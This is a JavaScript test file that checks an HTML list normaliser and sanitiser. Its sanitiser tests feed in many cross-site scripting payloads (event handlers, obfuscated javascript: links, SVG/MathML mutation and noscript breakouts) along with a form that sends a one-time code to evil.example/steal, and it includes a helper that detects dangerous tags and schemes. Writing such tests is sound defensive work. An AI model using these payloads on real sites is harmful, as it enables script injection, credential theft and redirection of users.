// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { normalizeHtmlListParagraphs, prepareServerHtml, sanitizeHtml } from './html_content';

describe('normalizeHtmlListParagraphs', () => {
  // An item is unwrapped when its only child element is a paragraph; text nodes do not count as
  // elements. The paragraph is removed and its nodes are appended at the end of the item, so
  // "before", "mid", "after" come out as "before", "after", "mid". In the nested case the outer
  // item holds a list and stays, while the inner one is unwrapped.
  it.each([
    [
      'one paragraph per item is unwrapped',
      '<ol><li><p>One</p></li><li><p>Two</p></li></ol>',
      '<ol><li>One</li><li>Two</li></ol>',
    ],
    [
      'inline markup inside the paragraph moves along',
      '<ul><li><p>A <b>bold</b> word</p></li></ul>',
      '<ul><li>A <b>bold</b> word</li></ul>',
    ],
    ['two paragraphs stay', '<ol><li><p>a</p><p>b</p></li></ol>', '<ol><li><p>a</p><p>b</p></li></ol>'],
    ['a paragraph and a line break stay', '<ol><li><p>a</p><br></li></ol>', '<ol><li><p>a</p><br></li></ol>'],
    [
      'an only child that is not a paragraph stays',
      '<ol><li><span>a</span></li></ol>',
      '<ol><li><span>a</span></li></ol>',
    ],
    [
      'inner items of nested lists are unwrapped too',
      '<ul><li><p>outer</p></li><li><ol><li><p>inner</p></li></ol></li></ul>',
      '<ul><li>outer</li><li><ol><li>inner</li></ol></li></ul>',
    ],
    [
      'text beside the paragraph keeps its place; the content goes last',
      '<ul><li>before<p>mid</p>after</li></ul>',
      '<ul><li>beforeafter' + 'mid</li></ul>',
    ],
    ['missing closing tags are implied', '<ul><li><p>x<li><p>y</ul>', '<ul><li>x</li><li>y</li></ul>'],
  ])('%s', (_name, input, expected) => {
    expect(normalizeHtmlListParagraphs(input)).toBe(expected);
  });

  // Blank input leaves through an early return, so its whitespace comes back exactly as given
  // instead of passing through the parser.
  it.each(['', '   ', '\n\t '])('returns blank text %j unchanged', (blank) => {
    expect(normalizeHtmlListParagraphs(blank)).toBe(blank);
  });

  it('does not run handlers while it parses', () => {
    const w = window as unknown as { __ran?: boolean };
    // The handler would set a flag on the test's window. Parsing takes place in a separate
    // document without a window, where the image is not loaded and its handler does not fire.
    normalizeHtmlListParagraphs('<img src="x" onerror="window.__ran = true"><ul><li><p>x</p></li></ul>');
    expect(w.__ran).toBeUndefined();
  });
});

// Everything that could run code or take the app's page elsewhere, checked on the parsed output.
function dangers(html: string): string[] {
  // The output is parsed once more, as inserting it into the page would do, so markup that changes
  // its meaning on a second parse is caught too.
  const host = document.createElement('div');
  host.innerHTML = html;
  const found: string[] = [];
  for (const el of Array.from(host.querySelectorAll('*'))) {
    const tag = el.localName;
    if (['script', 'iframe', 'object', 'embed', 'form', 'style', 'base', 'meta', 'link', 'frame'].includes(tag))
      found.push(tag);
    // Whitespace and control characters are stripped from the value before matching, because
    // browsers ignore tabs and line breaks inside a scheme: "java\tscript:" still counts as
    // "javascript:".
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      // eslint-disable-next-line no-control-regex
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (['href', 'src', 'xlink:href', 'action', 'formaction', 'data', 'srcdoc'].includes(name)) {
        // Only the start of the value decides; "javascript:" further inside an ordinary web
        // address does no harm.
        if (/^(javascript|vbscript|data:text\/html)/.test(value)) found.push(`${tag}[${name}=${value}]`);
      }
    }
  }
  // Each entry names the tag and, where there is one, the attribute, so a failed comparison with
  // the empty list shows what got through.
  return found;
}

describe('sanitizeHtml', () => {
  // The rows differ in how the markup hides: letter case, entities, control characters, SVG and
  // MathML content, and quotes that close an element early in one parsing mode but not in another.
  it.each([
    ['script element', '<p>hi</p><script>window.__x=1</script>'],
    ['image error handler', '<img src=x onerror="window.__x=1">'],
    ['javascript link', '<a href="javascript:alert(1)">tap</a>'],
    ['mixed-case javascript link', '<a href="JaVaScRiPt:alert(1)">tap</a>'],
    ['entity-encoded javascript link', '<a href="&#106;avascript:alert(1)">tap</a>'],
    ['javascript link with control characters', '<a href="java\tscript:alert(1)">tap</a>'],
    ['svg onload', '<svg onload="alert(1)"><circle r="4"></circle></svg>'],
    ['svg link to javascript', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['iframe with javascript source', '<iframe src="javascript:alert(1)"></iframe>'],
    ['iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="javascript:alert(1)"></object><embed src="x.swf">'],
    ['data html link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    [
      'form posting elsewhere',
      '<form action="https://evil.example/steal"><input name="otp"><button>Go</button></form>',
    ],
    ['style element', '<style>body{display:none}</style><p>x</p>'],
    ['base element', '<base href="https://evil.example/">'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['handler on an ordinary element', '<div onclick="alert(1)" onmouseover="alert(2)">x</div>'],
    [
      'mutation through math and style',
      '<math><mi><mglyph><style><img src=x onerror=alert(1)></style></mglyph></mi></math>',
    ],
    ['noscript breakout', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
    ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ])('%s leaves nothing that runs or navigates', (_name, input) => {
    expect(dangers(sanitizeHtml(input))).toEqual([]);
    // The full path is checked as well, because normalising parses and serialises the markup
    // before the sanitiser sees it.
    expect(dangers(prepareServerHtml(input))).toEqual([]);
  });

  it('keeps ordinary content and web links', () => {
    // Exact equality also guards against the sanitiser dropping or reordering harmless markup.
    const out = sanitizeHtml('<p>Read <a href="https://example.org/a">this</a> and <b>that</b></p><ol><li>x</li></ol>');
    expect(out).toBe('<p>Read <a href="https://example.org/a">this</a> and <b>that</b></p><ol><li>x</li></ol>');
  });

  it('keeps relative and mail links for the app to handle', () => {
    const host = document.createElement('div');
    host.innerHTML = sanitizeHtml('<a href="/files/a.pdf">a</a><a href="mailto:x@example.org">m</a>');
    // getAttribute gives the link as written; the href property would resolve "/files/a.pdf"
    // against the page address.
    expect(Array.from(host.querySelectorAll('a')).map((a) => a.getAttribute('href'))).toEqual([
      '/files/a.pdf',
      'mailto:x@example.org',
    ]);
  });

  it('normalises before it cleans', () => {
    // Unwrapping discards the paragraph element and its handler with it; only the text node moves
    // into the item.
    expect(prepareServerHtml('<ol><li><p onclick="x()">One</p></li></ol>')).toBe('<ol><li>One</li></ol>');
  });
});
